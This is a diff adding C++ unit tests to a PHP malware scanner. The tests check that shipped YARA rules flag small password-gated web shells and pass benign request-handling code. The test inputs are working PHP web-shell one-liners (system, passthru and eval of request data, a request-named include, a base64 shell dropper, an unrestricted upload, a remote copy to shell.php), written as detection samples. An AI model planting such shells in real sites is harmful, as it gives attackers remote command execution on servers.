@@ -70,5 +70,80 @@ TEST_F(DecodedScanTest, HarmlessScriptStaysWhite) {
   EXPECT_EQ(r.Decoder, "");
 }
 
+
+// The shipped rules for decoded text (rules/yara/90_php_decoded.yar) on what the
+// decoder prints for small gated shells.
+class ShippedDecodeRulesTest : public testing::Test {
+ protected:
+  void SetUp() override {
+    std::string source = test::ReadFile(test::SourceDir() / "rules" / "yara" / "90_php_decoded.yar");
+    ASSERT_FALSE(source.empty());
+    auto s = NewYaraScanner(test::CompileRules(source));
+    ASSERT_TRUE(s.ok()) << s.status().ToString();
+    scanner_ = std::move(s).value();
+    client_ = std::make_shared<decode::PhpDeepClient>();
+    client_->Start(1, test::ChildArgv());
+    scanner_->SetPhpDecoder(client_);
+  }
+
+  YaraLibrary yara_;
+  std::unique_ptr<YaraScanner> scanner_;
+  std::shared_ptr<decode::PhpDeepClient> client_;
+  test::TempDir dir_;
+};
+
+TEST_F(ShippedDecodeRulesTest, GatedShellsAreRecognisedByWhatTheyPrint) {
+  struct Case {
+    const char* source;
+    const char* rule;
+    RTYPE type;
+  };
+  const Case cases[] = {
+      // md5 password in a cookie, then a command from the post data
+      {"<?php if (md5($_COOKIE['k']) == '0cc175b9c0f1b6a831c399e269772661') system($_POST['c']);",
+       "php_decoded_command_request", RTYPE_BLACK},
+      // user agent as the key, then an include of a request-named file
+      {"<?php if ($_SERVER['HTTP_USER_AGENT'] === 'Mozilla/5.0 (k)') { @include($_GET['p']); }",
+       "php_decoded_request_include", RTYPE_BLACK},
+      // a dropper writing an encoded one-line shell
+      {"<?php file_put_contents('a.php', base64_decode('PD9waHAgQGV2YWwoJF9QT1NUWyd4J10pOz8+'));",
+       "php_decoded_dropper", RTYPE_BLACK},
+      // register_globals: $c is request data
+      {"<?php if (strcmp($pass, 'secret') == 0) passthru($c);", "php_decoded_command_request", RTYPE_BLACK},
+      // eval of $_REQUEST behind a strict check of a sha1 digest
+      {"<?php if (sha1($_REQUEST['p']) !== 'x') exit; eval($_REQUEST['z']);", "php_decoded_eval_request",
+       RTYPE_BLACK},
+      // an upload saved under the name the request gives
+      {"<?php if (isset($_FILES['f'])) move_uploaded_file($_FILES['f']['tmp_name'], './' . $_FILES['f']['name']);",
+       "php_decoded_upload_request", RTYPE_SUSP},
+      // a remote script saved as PHP
+      {"<?php copy('http://example.com/s.txt', 'shell.php');", "php_decoded_remote_copy", RTYPE_SUSP},
+  };
+  int n = 0;
+  for (const Case& c : cases) {
+    auto path = dir_.Write("shell" + std::to_string(n++) + ".php", c.source);
+    ScanResult r;
+    ASSERT_TRUE(scanner_->ScanPHP(path.string(), &r).ok());
+    EXPECT_EQ(r.Rule, c.rule) << c.source;
+    EXPECT_EQ(r.Type, c.type) << c.source;
+    EXPECT_EQ(r.Decoder, "phpdeep-client") << c.source;
+  }
+}
+
+TEST_F(ShippedDecodeRulesTest, OrdinaryRequestHandlingStaysWhite) {
+  const char* sources[] = {
+      "<?php $name = htmlspecialchars($_POST['name'] ?? ''); echo \"Hello $name\";",
+      "<?php if (isset($_GET['page']) && in_array($_GET['page'], ['a', 'b'])) include 'pages/' . basename($_GET['page']) . '.php';",
+      "<?php $ok = move_uploaded_file($_FILES['f']['tmp_name'], '/var/uploads/' . md5(uniqid()) . '.jpg');",
+  };
+  int n = 0;
+  for (const char* source : sources) {
+    auto path = dir_.Write("app" + std::to_string(n++) + ".php", source);
+    ScanResult r;
+    ASSERT_TRUE(scanner_->ScanPHP(path.string(), &r).ok());
+    EXPECT_EQ(r.Type, RTYPE_WHITE) << source << " -> " << r.Rule;
+  }
+}
+
 }  // namespace
 }  // namespace qx::engine
